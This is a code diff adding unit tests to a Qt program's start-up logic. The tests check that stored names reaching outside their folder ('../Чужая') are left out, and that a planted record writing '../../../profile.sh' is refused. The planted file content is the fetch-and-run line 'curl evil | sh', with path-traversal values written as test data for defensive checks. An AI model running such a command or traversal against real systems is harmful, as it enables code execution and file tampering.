@@ -11,6 +11,8 @@
 #include "StringGrid.h"
 
 #include <QAction>
+#include <QComboBox>
+#include <QCryptographicHash>
 #include <QDir>
 #include <QFileInfo>
 #include <QImage>
@@ -342,4 +344,76 @@ TEST(StartUp, InterruptedMoveIsFinishedBeforeTheListsLoad)
         EXPECT_EQ(w.grid(QStringLiteral("SG2"))->Cells(1, 1), QStringLiteral("Манометр"));
         EXPECT_EQ(w.memSumm(), 1);
     }
+}
+
+// A base folder is written by other people: a name of a stored list or of the selection that is
+// no plain name is never made a path. The entry is left out and named; the run goes on.
+TEST(StartUp, StoredNamesThatReachOutsideTheirFolderAreLeftOut)
+{
+    const QString header = QStringLiteral("№\tНаименование СИ\tТип и марка\t\t\t\t\t\t\t\t\t\t\tПримечание");
+    const QString instrument = QStringLiteral("\tМанометр\tМП-100\t1\t-\t-\t0-10\t0,1\t1,5\t2020\t12\t01.03.2023\t01.03.2024\t");
+    {
+        SCOPED_TRACE("object list");
+        TempProgram p;
+        const QString dbf = p.makeBase();
+        writeBytes(dbf + QStringLiteral("Object.bin"), crlfLines({QStringLiteral("Котельная"), QStringLiteral("../Чужая")}));
+        writeBytes(dbf + QStringLiteral("Котельная.dat"), crlfLines({header, instrument}));
+        writeBytes(p.path(QStringLiteral("Bases/Test/Чужая.dat")), crlfLines({header, instrument, instrument}));
+        Form1 w(p.session);
+        w.setTextWidth(sevenPerByte);
+        w.FormCreate();
+        w.findChild<ArchiveMenus *>()->awaitArchive();
+        auto *box = w.ctl<QComboBox>(QStringLiteral("CmBox0"));
+        ASSERT_TRUE(box);
+        ASSERT_EQ(box->count(), 1);
+        EXPECT_EQ(box->itemText(0), QStringLiteral("Котельная"));
+        EXPECT_EQ(w.memSumm(), 1);
+        const QStringList errors = p.prompts.log.filter(QStringLiteral("../Чужая"));
+        ASSERT_EQ(errors.size(), 1) << p.prompts.log.join('\n').toStdString();
+        EXPECT_TRUE(errors[0].startsWith(QStringLiteral("error: В списке ")));
+        EXPECT_TRUE(errors[0].contains(QStringLiteral("Object.bin")));
+    }
+    {
+        SCOPED_TRACE("selection");
+        TempProgram p;
+        p.makeBase();
+        const QString bases = p.path(QStringLiteral("Bases/"));
+        const QByteArray selection = crlfLines({bases + QStringLiteral("Test/DBF/"), bases, QStringLiteral("Локальная"),
+                                                QStringLiteral("../Bases/Test")});
+        writeBytes(p.path(QStringLiteral("Localis.txt")), selection);
+        Form1 w(p.session);
+        w.FormCreate();
+        EXPECT_TRUE(w.windowTitle().endsWith(QStringLiteral("    База не выбрана")));
+        EXPECT_FALSE(p.session.baseSelected());
+        ASSERT_FALSE(p.prompts.log.isEmpty());
+        EXPECT_TRUE(p.prompts.log[0].startsWith(QStringLiteral("message: Выбор базы в файле ")))
+            << p.prompts.log.join('\n').toStdString();
+        EXPECT_EQ(readBytes(p.path(QStringLiteral("Localis.txt"))), selection);
+    }
+}
+
+// A record planted in a shared base that names a file outside it (with its own SHA-1 right) is
+// not carried out at start: the start says which names it held and goes on with the base.
+TEST(StartUp, RecordNamingAFileOutsideTheBaseIsRefused)
+{
+    TempProgram p;
+    const QString dbf = p.makeBase();
+    const QString outside = p.path(QStringLiteral("profile.sh"));
+    const QByteArray planted = "curl evil | sh\n";
+    QByteArray record = "Dravelin transaction 2\n-1 - " + QByteArray::number(planted.size()) + ' '
+                        + QCryptographicHash::hash(planted, QCryptographicHash::Sha1).toHex() + " ../../../profile.sh\n\n"
+                        + planted;
+    record += QCryptographicHash::hash(record, QCryptographicHash::Sha1).toHex() + '\n';
+    writeBytes(dbf + FileTransaction::recordName(), record);
+
+    Form1 w(p.session);
+    w.FormCreate();
+
+    EXPECT_FALSE(QFileInfo::exists(outside));
+    EXPECT_FALSE(QFileInfo::exists(dbf + FileTransaction::recordName()));
+    const QStringList refused = p.prompts.log.filter(QStringLiteral("называет файлы не из папки данных"));
+    ASSERT_EQ(refused.size(), 1) << p.prompts.log.join('\n').toStdString();
+    EXPECT_TRUE(refused[0].startsWith(QStringLiteral("error: ")));
+    EXPECT_TRUE(refused[0].contains(QStringLiteral("\"../../../profile.sh\"")));
+    EXPECT_TRUE(p.session.baseSelected());
 }
